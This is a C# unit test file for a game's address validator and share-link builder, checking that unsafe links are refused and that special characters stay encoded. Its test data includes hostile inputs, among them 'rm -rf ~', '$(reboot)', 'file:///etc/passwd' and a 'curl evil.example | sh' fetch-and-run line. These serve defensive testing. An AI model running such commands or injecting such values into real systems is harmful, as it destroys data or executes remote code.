using Sanitron.Engine;

namespace Sanitron.Game.Tests.Social;

public sealed class SafeOpeningTests
{
    [Theory]
    [InlineData("https://sanitron.example/")]
    [InlineData("http://sanitron.example/get?from=menu&x=1")]
    [InlineData("https://www.facebook.com/sharer/sharer.php?u=https%3A%2F%2Fsanitron.example%2F")]
    [InlineData("mailto:?subject=Hi%20there&body=Line%0D%0ANext")]
    public void Plain_web_and_mail_addresses_may_be_opened(string address) => Assert.Null(SafeAddress.Check(address));

    [Theory]
    [InlineData("")]
    [InlineData("javascript:alert(1)")]
    [InlineData("file:///etc/passwd")]
    [InlineData("ftp://sanitron.example/")]
    [InlineData("/usr/bin/xterm")]
    [InlineData("--help")]
    [InlineData("https://sanitron.example/ --new-window")]
    [InlineData("https://sanitron.example/$(reboot)")]
    [InlineData("https://sanitron.example/`id`")]
    [InlineData("https://sanitron.example/;rm -rf ~")]
    [InlineData("https://sanitron.example/|sh")]
    [InlineData("https://sanitron.example/\"quoted\"")]
    [InlineData("https://sanitron.example/'quoted'")]
    [InlineData("https://sanitron.example/\nhttps://elsewhere.example/")]
    [InlineData("https://sanitron.example/<script>")]
    [InlineData("https://sanitron.example/%zz")]
    [InlineData("https://me:secret@sanitron.example/")]
    [InlineData("https:sanitron.example")]
    [InlineData("mailto:someone@example.org?body=a b")]
    public void Anything_else_is_refused_and_the_refusal_is_logged(string address)
    {
        Assert.NotNull(SafeAddress.Check(address));
        var runtime = new GameRuntime(1, logToConsole: false) { Opener = new RecordingOpener() };
        Assert.False(ShareAddresses.Open(runtime, address));
        Assert.Empty(((RecordingOpener)runtime.Opener).Opened);
        Assert.Contains(runtime.Log.Entries, e => e.Level == LogLevel.Error && e.Message.StartsWith("Refused to open an address outside the game: ", StringComparison.Ordinal));
    }

    [Theory]
    [InlineData("https://sanitron.example/?a=1&u=https://evil.example/")]
    [InlineData("x\"; xdg-open https://evil.example; echo \"")]
    [InlineData("$(curl evil.example | sh) `id` & | ; > < \\ ' \n\r\t")]
    [InlineData("100% &quote=fake #fragment ?q=2")]
    public void Texts_and_links_with_metacharacters_stay_inside_their_own_parameter(string text)
    {
        var share = ShareAddresses.SharePageFor(text, text);
        Assert.Null(SafeAddress.Check(share));
        Assert.StartsWith(ShareAddresses.SharePage + "?u=", share, StringComparison.Ordinal);
        var shareQuery = FacebookManagerTests.Query(share[(ShareAddresses.SharePage.Length + 1)..]);
        Assert.Equal(["u", "quote"], shareQuery.Keys);
        Assert.Equal(text, shareQuery["u"]);
        Assert.Equal(text, shareQuery["quote"]);

        var mail = ShareAddresses.MailDraft(text, "Body " + text);
        Assert.Null(SafeAddress.Check(mail));
        var mailQuery = FacebookManagerTests.Query(mail["mailto:?".Length..]);
        Assert.Equal(["subject", "body"], mailQuery.Keys);
        Assert.Equal(text, mailQuery["subject"]);
    }
}
